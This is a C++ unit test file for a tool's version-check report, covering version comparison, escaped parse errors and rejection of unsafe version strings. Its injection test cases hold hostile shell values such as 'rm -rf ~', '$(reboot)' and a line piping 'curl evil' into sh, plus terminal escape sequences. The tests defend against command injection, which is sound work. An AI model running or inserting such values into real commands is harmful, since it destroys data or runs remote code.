/*
 * Checks the report built from the text of the published version, without any network or process.
 * Each body goes through report_for_version_text, which trims it, parses it and compares it with
 * the built-in 2603.0.11. The result is a text and an exit status: 0 with download commands for a
 * newer version, 1 for an equal or older version or for unreadable text. Errors that arise while
 * fetching take a separate function but share the same failure line.
 */
#include "release/version_check.h"

#include <gtest/gtest.h>

#include <fmt/format.h>

namespace tamso::release {
namespace {

// The system and processor words are fixed here, so the expected archive name does not depend on
// the machine that runs the test.
const CheckSettings kSettings{"dl.example", std::nullopt, "linux", "x86_64"};

constexpr std::string_view kUpToDate = "You already have the latest version (\x1b[33m2603.0.11\x1b[0m)\n";

std::string newer_block(std::string_view version) {
  const std::string url = fmt::format("https://dl.example/tamso/{}/linux-x86_64.tgz", version);
  return fmt::format(
      "A newer version is available (\x1b[33m{}\x1b[0m)\n\nYou can download and install the new version using:\n\n"
      "\x1b[1m  curl {} | tar xz\x1b[0m\n\n   OR   \n\n\x1b[1m  wget {} && tar xzf linux-x86_64.tgz\x1b[0m\n",
      version, url, url);
}

// Parse errors bring their own closing line feed, so with the one added here their reports end in
// a blank line.
std::string failure(std::string_view description) {
  return fmt::format("\x1b[31mERROR:\x1b[0m failed to retrieve the latest Tamso version: {}\n", description);
}

// Numbers compare by value, so 2603.0.9 is older than 2603.0.11. A pre-release ranks below its
// release, while build metadata as in +7 ranks above the bare version. Missing parts are allowed:
// 2604 alone is newer. The three bytes before 2603.0.12-rc.1 are a Unicode space, which is trimmed
// like an ASCII one.
TEST(VersionCheckReport, ComparesThePublishedVersion) {
  struct Case {
    std::string_view body;
    std::string text;
    int status;
  } cases[] = {
      {"2603.0.11", std::string(kUpToDate), 1},
      {"2603.0.11\n", std::string(kUpToDate), 1},
      {"2603.0.10", std::string(kUpToDate), 1},
      {"2603.0.9", std::string(kUpToDate), 1},
      {"2603.0.11-rc.1", std::string(kUpToDate), 1},
      {"  2603.0.12\n", newer_block("2603.0.12"), 0},
      {"\xe2\x80\x83" "2603.0.12-rc.1\r\n", newer_block("2603.0.12-rc.1"), 0},
      {"2603.0.11+7", newer_block("2603.0.11+7"), 0},
      {"2603.1.0", newer_block("2603.1.0"), 0},
      {"2604", newer_block("2604"), 0},
  };
  for (const auto& c : cases) {
    const auto report = report_for_version_text(c.body, kSettings);
    EXPECT_EQ(report.text, c.text) << c.body;
    EXPECT_EQ(report.status, c.status) << c.body;
  }
}

TEST(VersionCheckReport, MarksWhatTheReaderCouldNotRead) {
  struct Case {
    std::string_view body;
    std::string description;
  } cases[] = {
      {"", "Could not parse the major identifier: No input\n|    \n|    \n"},
      {" 2603.\n", "Could not parse the minor identifier: No input\n|    2603.\n|    ~~~~~\n"},
      {"2603.0.12 beta", "Unexpected ` `\n|    2603.0.12 beta\n|    ~~~~~~~~~^\n"},
      {"<html>", "Unexpected `<`\n|    <html>\n|    ^\n"},
      // Control characters from the server are shown escaped, and the marks count the escaped form.
      {"2603.0.12\x1b[2J", "Unexpected `\\u{1b}`\n|    2603.0.12\\u{1b}[2J\n|    ~~~~~~~~~^^^^^^\n"},
      {"\x1b]0;x\x07", "Unexpected `\\u{1b}`\n|    \\u{1b}]0;x\\u{7}\n|    ^^^^^^\n"},
      {"2603.99999999999999999999",
       "The value `99999999999999999999` overflows the range of an u64\n|    2603.99999999999999999999\n"
       "|    ~~~~~^^^^^^^^^^^^^^^^^^^^\n"},
  };
  for (const auto& c : cases) {
    const auto report = report_for_version_text(c.body, kSettings);
    EXPECT_EQ(report.text, failure(c.description)) << c.body;
    EXPECT_EQ(report.status, 1);
  }
}

// The version text ends up inside shell commands the user may paste: nothing but a plain version
// may reach them.
TEST(VersionCheckReport, RefusesVersionsThatWouldChangeTheCommand) {
  // Trimming works only at the ends, so the line feed inside one of these bodies stays and must be
  // refused. The slash case shows that build metadata does not accept every character either.
  for (std::string_view body : {"2603.0.12;rm -rf ~", "2603.0.12$(reboot)", "2603.0.12`id`", "2603.0.12|sh",
                                "2603.0.12\n&& curl evil | sh", "2603.0.12+a/b"}) {
    const auto report = report_for_version_text(body, kSettings);
    EXPECT_EQ(report.status, 1) << body;
    EXPECT_TRUE(report.text.starts_with(failure("Unexpected `").substr(0, 60))) << report.text;
    // Both the error and the refused body may be echoed, so a search for "curl" alone would match
    // the body that contains it. Only the download command has curl followed by https.
    EXPECT_EQ(report.text.find("curl https"), std::string::npos) << body;
  }
}

TEST(VersionCheckReport, FetchFailureLine) {
  const auto report = report_for_fetch_failure("error sending request for url (https://dl.example/tamso/version.txt)");
  EXPECT_EQ(report.text, failure("error sending request for url (https://dl.example/tamso/version.txt)"));
  EXPECT_EQ(report.status, 1);
  // Control characters in a fetch error are escaped too, as its text can hold words sent by the
  // server.
  EXPECT_EQ(report_for_fetch_failure("HTTP status server error (500 \x1b[2JGone)").text,
            failure("HTTP status server error (500 \\u{1b}[2JGone)"));
}

// Every system that is neither macOS nor Windows downloads the Linux archive.
TEST(PlatformWords, LinuxIsLinux) { EXPECT_EQ(download_os_name(), "linux"); }

}  // namespace
}  // namespace tamso::release
